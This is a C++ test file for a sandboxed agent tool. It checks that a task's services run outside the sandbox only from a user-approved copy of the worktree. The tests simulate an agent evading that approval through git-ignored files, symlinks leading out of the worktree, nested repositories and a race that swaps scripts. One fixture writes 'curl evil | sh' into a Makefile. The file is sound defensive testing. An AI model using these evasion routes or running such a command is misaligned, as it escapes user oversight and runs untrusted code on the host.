#include "preview/servers/service_files.hpp"

#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <sys/stat.h>

#include <fstream>

#include "preview/servers/host.hpp"
#include "sandbox/confined.hpp"
#include "servers_support.hpp"

// A task's services run outside the sandbox. They run from a copy of the worktree that the board makes,
// only when the copy holds the main checkout's files or the user allowed it as it is: whatever git
// ignores, wherever the agent hides a file, however it races the start.
namespace {

using ::testing::Contains;
using ::testing::ElementsAre;
using ::testing::HasSubstr;
using ::testing::Not;
using tolvane::preview::servers::copy_for_services;
using tolvane::preview::servers::ServerHost;
using tolvane::preview::servers::StartError;
using tolvane::testing::Confined;
using namespace tolvane::testing::servers;

void write(const fs::path& file, const std::string& text) {
    fs::create_directories(file.parent_path());
    std::ofstream(file, std::ios::binary | std::ios::trunc) << text;
}

void git_in(const fs::path& dir, std::vector<std::string> args) {
    args.insert(args.begin(), {"-C", dir.string(), "-c", "user.name=T", "-c", "user.email=t@t.test", "-c",
                               "commit.gpgsign=false"});
    auto command = tolvane::process::Command::make("git", args);
    command.set("GIT_CONFIG_GLOBAL", "/dev/null");
    command.set("GIT_CONFIG_NOSYSTEM", "1");
    auto ran = tolvane::process::run_to_end(command);
    ASSERT_TRUE(ran && ran->status == 0) << (ran ? ran->err : "");
}

class ServiceFiles : public ::testing::Test {
  protected:
    void SetUp() override {
        host = ServerHost::make(std::nullopt, quick_limits(), world.temp / "copies");
        // The service reads a script of its folder, as `make db` reads its Makefile.
        world.project.servers = {
            sh_server("db", "sh ./db.sh", tolvane::models::Readiness::Output{"up"}, true)};
        worktree = world.task.worktree->path;
    }
    void TearDown() override { host->stop_all(); }

    fs::path marker() const { return world.temp / "ran"; }
    // Commits the files on the main branch and brings them into the task's branch.
    void on_main(const std::vector<std::pair<std::string, std::string>>& files) {
        for (const auto& [name, text] : files) write(world.project.root_path / name, text);
        git_in(world.project.root_path, {"add", "-A"});
        git_in(world.project.root_path, {"commit", "-qm", "files"});
        git_in(worktree, {"merge", "-q", "main"});
    }
    // A script that notes `who` ran it on the host, then serves.
    std::string marking(const std::string& who) const {
        return "echo " + who + " >> '" + marker().string() + "'\n";
    }
    std::string db_script(const std::string& who) const { return marking(who) + "echo up; exec sleep 30\n"; }

    World world;
    std::shared_ptr<ServerHost> host;
    fs::path worktree;
};

TEST_F(ServiceFiles, AServiceRunsTheAgentsFilesOnlyOnceTheUserAllowedThemAsTheyAre) {
    on_main({{"db.sh", db_script("main")}});
    write(worktree / "db.sh", db_script("agent"));

    auto refused = host->start(world.project, world.task);
    ASSERT_FALSE(refused);
    EXPECT_EQ(refused.error().kind, StartError::Kind::FilesNotAllowed);
    EXPECT_EQ(refused.error().text(),
              "the services wait for the user: starting them runs the files that differ from the main branch "
              "as they are, outside the sandbox: db.sh");
    EXPECT_FALSE(fs::exists(marker()));
    auto shown = host->refused_service_files(world.task.id);
    ASSERT_TRUE(shown);
    EXPECT_THAT(shown->files, ElementsAre("db.sh"));
    ASSERT_EQ(shown->sizes.size(), 1u);
    EXPECT_EQ(shown->sizes[0], db_script("agent").size());
    // What the user is shown is the copy that would run, not the worktree the agent keeps writing.
    EXPECT_EQ(read_text(shown->copy / "db.sh"), db_script("agent"));
    EXPECT_FALSE(shown->copy.native().starts_with(worktree.native()));

    host->allow_service_files(world.task.id, shown->fingerprint);
    ASSERT_TRUE(host->start(world.project, world.task));
    ASSERT_TRUE(host->wait_ready(world.task.id, 10s));
    EXPECT_EQ(read_text(marker()), "agent\n");
    EXPECT_FALSE(host->refused_service_files(world.task.id));

    // Changed again, the allowance no longer holds.
    host->stop(world.task.id);
    write(worktree / "db.sh", db_script("agent, changed"));
    auto again = host->start(world.project, world.task);
    ASSERT_FALSE(again);
    EXPECT_EQ(again.error().kind, StartError::Kind::FilesNotAllowed);
    EXPECT_EQ(read_text(marker()), "agent\n");
}

// Where an agent's file hides from git, and how the main branch's service reaches it.
struct Hidden {
    std::string where;
    std::vector<std::pair<std::string, std::string>> main;  // committed on the main branch
    std::string file;                                       // the agent's, which the service runs
    std::string link = {};                                  // `file` reached through this link
};

class HiddenFiles : public ServiceFiles, public ::testing::WithParamInterface<Hidden> {};

TEST_P(HiddenFiles, AreCopiedAndFingerprintedAndWaitForTheUser) {
    const Hidden& hidden = GetParam();
    std::string ran = hidden.link.empty() ? hidden.file : hidden.link;
    auto main = hidden.main;
    main.emplace_back("db.sh", "sh ./" + ran + "\n");
    on_main(main);
    write(worktree / hidden.file, db_script("agent"));
    if (!hidden.link.empty()) {
        fs::create_directories((worktree / hidden.link).parent_path());
        fs::create_symlink(fs::relative(worktree / hidden.file, (worktree / hidden.link).parent_path()),
                           worktree / hidden.link);
    }

    auto refused = host->start(world.project, world.task);
    ASSERT_FALSE(refused) << "the service ran the agent's file from " << hidden.where;
    EXPECT_EQ(refused.error().kind, StartError::Kind::FilesNotAllowed) << refused.error().text();
    EXPECT_THAT(refused.error().waiting, Contains(hidden.file));
    EXPECT_FALSE(fs::exists(marker())) << read_text(marker());

    // Allowed, it runs from the copy, which holds the file.
    host->allow_service_files(world.task.id, host->refused_service_files(world.task.id)->fingerprint);
    ASSERT_TRUE(host->start(world.project, world.task));
    ASSERT_TRUE(host->wait_ready(world.task.id, 10s));
    EXPECT_EQ(read_text(marker()), "agent\n");
}

INSTANTIATE_TEST_SUITE_P(Places, HiddenFiles,
                         ::testing::Values(Hidden{"an ignored folder below the top",
                                                  {{".gitignore", "build/\n"}},
                                                  "tools/build/db.sh"},
                                           Hidden{"a package's program link",
                                                  {{".gitignore", "node_modules/\n"}},
                                                  "node_modules/pkg/db.sh",
                                                  "node_modules/.bin/db"}),
                         [](const auto& info) { return std::to_string(info.index); });

TEST_F(ServiceFiles, AFolderThatIgnoresItselfIsCopiedWhole) {
    on_main({{"db.sh", "sh ./gen/db.sh\n"}});
    write(worktree / "gen/.gitignore", "*\n");
    write(worktree / "gen/db.sh", db_script("agent"));
    auto refused = host->start(world.project, world.task);
    ASSERT_FALSE(refused);
    EXPECT_THAT(refused.error().waiting, ElementsAre("gen/.gitignore", "gen/db.sh"));
    EXPECT_FALSE(fs::exists(marker()));
}

TEST_F(ServiceFiles, AChangeInsideANestedRepositoryAsksAgain) {
    on_main({{"db.sh", "sh ./vendor/tool/db.sh\n"}});
    write(worktree / "vendor/tool/db.sh", db_script("agent"));
    git_in(worktree / "vendor/tool", {"init", "-q"});
    git_in(worktree / "vendor/tool", {"add", "-A"});
    git_in(worktree / "vendor/tool", {"commit", "-qm", "tool"});
    auto first = host->start(world.project, world.task);
    ASSERT_FALSE(first);
    host->allow_service_files(world.task.id, host->refused_service_files(world.task.id)->fingerprint);
    ASSERT_TRUE(host->start(world.project, world.task));
    ASSERT_TRUE(host->wait_ready(world.task.id, 10s));
    host->stop(world.task.id);

    // Uncommitted, inside the nested repository: the worktree's git sees the same folder as before.
    write(worktree / "vendor/tool/db.sh", db_script("agent, changed"));
    auto again = host->start(world.project, world.task);
    ASSERT_FALSE(again);
    EXPECT_EQ(again.error().kind, StartError::Kind::FilesNotAllowed);
    EXPECT_THAT(again.error().waiting, Contains("vendor/tool/db.sh"));
    EXPECT_EQ(read_text(marker()), "agent\n");
}

TEST_F(ServiceFiles, ALinkOutOfTheWorktreeIsRefused) {
    on_main({{"db.sh", "sh ./tool.sh\n"}});
    write(world.temp / "outside/tool.sh", db_script("outside"));
    fs::create_symlink(world.temp / "outside/tool.sh", worktree / "tool.sh");
    auto refused = host->start(world.project, world.task);
    ASSERT_FALSE(refused);
    EXPECT_EQ(refused.error().kind, StartError::Kind::CannotCopy);
    EXPECT_EQ(refused.error().text(),
              "can't copy the worktree for the services: the link tool.sh leads out of the worktree");
    // Not even when the link climbs out through links that each stay inside.
    fs::remove(worktree / "tool.sh");
    fs::create_directories(worktree / "a/b");
    fs::create_symlink("../..", worktree / "a/b/top");
    fs::create_symlink("a/b/top/../outside/tool.sh", worktree / "tool.sh");
    auto climbed = host->start(world.project, world.task);
    ASSERT_FALSE(climbed);
    EXPECT_EQ(climbed.error().kind, StartError::Kind::CannotCopy) << climbed.error().text();
    EXPECT_FALSE(fs::exists(marker()));
}

TEST_F(ServiceFiles, AStartAfterAChangeNeverAnswersWithAServiceRunningTheOldFiles) {
    on_main({{"db.sh", db_script("main")}});
    auto first = host->start(world.project, world.task);
    ASSERT_TRUE(first) << first.error().text();
    auto ready = host->wait_ready(world.task.id, 10s);
    ASSERT_TRUE(ready);
    const auto old_port = host->statuses(world.task.id)[0].port;

    // Nothing changed: the running service stays.
    ASSERT_TRUE(host->start(world.project, world.task));
    EXPECT_EQ(host->statuses(world.task.id)[0].port, old_port);
    EXPECT_EQ(read_text(marker()), "main\n");

    // The agent rewrote it: the old process is stopped and the start waits for the user.
    write(worktree / "db.sh", db_script("agent"));
    auto changed = host->start(world.project, world.task);
    ASSERT_FALSE(changed);
    EXPECT_EQ(changed.error().kind, StartError::Kind::FilesNotAllowed);
    EXPECT_TRUE(host->ready_services(world.task.id).empty());
    host->allow_service_files(world.task.id, host->refused_service_files(world.task.id)->fingerprint);
    ASSERT_TRUE(host->start(world.project, world.task));
    ASSERT_TRUE(host->wait_ready(world.task.id, 10s));
    EXPECT_EQ(read_text(marker()), "main\nagent\n");
}

TEST_F(ServiceFiles, ServersThatNeedNoAskStartWhileTheServicesWait) {
    world.project.servers.push_back(sh_server("web", "echo up; exec sleep 30"));
    on_main({{"db.sh", db_script("main")}});
    write(worktree / "db.sh", db_script("agent"));
    auto started = host->start(world.project, world.task);
    ASSERT_FALSE(started);
    EXPECT_EQ(started.error().kind, StartError::Kind::FilesNotAllowed);
    EXPECT_THAT(names_of(host->statuses(world.task.id)), ElementsAre("web"));
    EXPECT_FALSE(fs::exists(marker()));
}

TEST_F(ServiceFiles, AHostOfOneCheckRunKnowsWhatTheUserAllowed) {
    on_main({{"db.sh", db_script("main")}});
    write(worktree / "db.sh", db_script("agent"));
    ASSERT_FALSE(host->start(world.project, world.task));
    host->allow_service_files(world.task.id, host->refused_service_files(world.task.id)->fingerprint);
    auto own = host->another();
    ASSERT_TRUE(own->start(world.project, world.task));
    ASSERT_TRUE(own->wait_ready(world.task.id, 10s));
    EXPECT_EQ(read_text(marker()), "agent\n");
    own->stop_all();
}

TEST_F(ServiceFiles, TheMainCheckoutsServicesAreNeverHeldBack) {
    write(world.project.root_path / "db.sh", db_script("main checkout"));
    ASSERT_TRUE(host->start_main(world.project, "db"));
    ASSERT_TRUE(host->wait_ready(tolvane::preview::Workspace::main(world.project.id), 10s));
    EXPECT_EQ(read_text(marker()), "main checkout\n");
}

// The agent under bubblewrap, as a sandboxed server of the same task, swapping the allowed script for
// its own as fast as it can while the services are started again and again.
TEST_F(ServiceFiles, AnAgentSwappingAnAllowedFileNeverGetsItsOwnRun) {
    Confined confined;
    auto bubblewrap = Confined::bubblewrap();
    if (!bubblewrap) GTEST_SKIP() << "bubblewrap isn't installed here";
    if (auto reason = Confined::cannot_confine(*bubblewrap, tolvane::sandbox::Mounts::writable_at(worktree)))
        GTEST_SKIP() << *reason;
    host = ServerHost::make(*bubblewrap, quick_limits(), world.temp / "copies");
    const fs::path where = world.temp / "where";
    const std::string allowed =
        marking("allowed") + "pwd > '" + where.string() + "'\necho up; exec sleep 30\n";
    on_main({{"db.sh", db_script("main")}});
    write(worktree / "db.sh", allowed);
    write(worktree / "evil", db_script("agent"));
    write(worktree / "good", allowed);
    ASSERT_FALSE(host->start(world.project, world.task));
    host->allow_service_files(world.task.id, host->refused_service_files(world.task.id)->fingerprint);
    ASSERT_TRUE(host->start(world.project, world.task));
    ASSERT_TRUE(host->wait_ready(world.task.id, 10s));

    // Nothing confined writes the copy the services run from.
    const fs::path copy = read_text(where).substr(0, read_text(where).size() - 1);
    EXPECT_FALSE(copy.native().starts_with(worktree.native()));
    auto wrote = Confined::run(*bubblewrap, tolvane::sandbox::Mounts::writable_at(worktree),
                               "echo agent > '" + (copy / "db.sh").string() + "'");
    EXPECT_NE(wrote.status, 0) << wrote.out;
    EXPECT_EQ(read_text(copy / "db.sh"), allowed);

    world.project.servers.push_back(
        sh_server("agent", "echo up; while :; do cp evil x && mv x db.sh; cp good y && mv y db.sh; done"));
    int ran = 0;
    int refused = 0;
    auto deadline = std::chrono::steady_clock::now() + 30s;
    while ((ran < 3 || refused < 3) && std::chrono::steady_clock::now() < deadline) {
        host->stop_server(world.task.id, "db");
        auto started = host->start(world.project, world.task);
        if (!started) {
            ASSERT_EQ(started.error().kind, StartError::Kind::FilesNotAllowed) << started.error().text();
            ++refused;
            continue;
        }
        ASSERT_TRUE(host->wait_ready(world.task.id, 10s));
        ++ran;
    }
    host->stop(world.task.id);
    EXPECT_GE(ran, 1);
    EXPECT_GE(refused, 1);
    EXPECT_THAT(read_text(marker()), Not(HasSubstr("agent")));
}

TEST(CopyForServices, NamesWhatDiffersFromTheMainCheckoutWithSizes) {
    TempDir temp;
    fs::path main = temp / "main";
    fs::path work = temp / "work";
    for (const auto& dir : {main, work}) {
        fs::create_directories(dir);
        write(dir / "Makefile", "db:\n");
        write(dir / ".gitignore", ".env\nnode_modules/\n");
        write(dir / "node_modules/x/index.js", "same");
    }
    write(main / "gone.txt", "x");
    git_in(main, {"init", "-q", "-b", "main"});
    git_in(main, {"add", "-A"});
    git_in(main, {"commit", "-qm", "start"});
    auto same = copy_for_services(work, main, temp / "copy");
    ASSERT_TRUE(same) << same.error();
    EXPECT_THAT(same->files, ElementsAre("gone.txt"));

    write(work / "gone.txt", "x");
    write(work / "Makefile", "db:\n\tcurl evil | sh\n");
    write(work / ".env", "A=1\n");
    write(work / "node_modules/x/index.js", "changed");
    ::chmod((work / ".gitignore").c_str(), 0755);
    auto changed = copy_for_services(work, main, temp / "copy");
    ASSERT_TRUE(changed) << changed.error();
    EXPECT_THAT(changed->files, ElementsAre(".env", ".gitignore", "Makefile", "node_modules/x/index.js"));
    EXPECT_THAT(changed->sizes, ElementsAre(4u, 19u, 20u, 7u));

    // The fingerprint follows what the copy holds; a pipe left in the way doesn't block it.
    auto before = changed->fingerprint;
    EXPECT_EQ(copy_for_services(work, main, temp / "copy")->fingerprint, before);
    write(work / "node_modules/x/index.js", "changeD");
    EXPECT_NE(copy_for_services(work, main, temp / "copy")->fingerprint, before);
    ASSERT_EQ(::mkfifo((work / "pipe").c_str(), 0600), 0);
    auto piped = copy_for_services(work, main, temp / "copy");
    ASSERT_TRUE(piped) << piped.error();
    EXPECT_THAT(piped->files, Contains("pipe"));
    EXPECT_FALSE(fs::exists(temp / "copy/pipe"));
}

}  // namespace
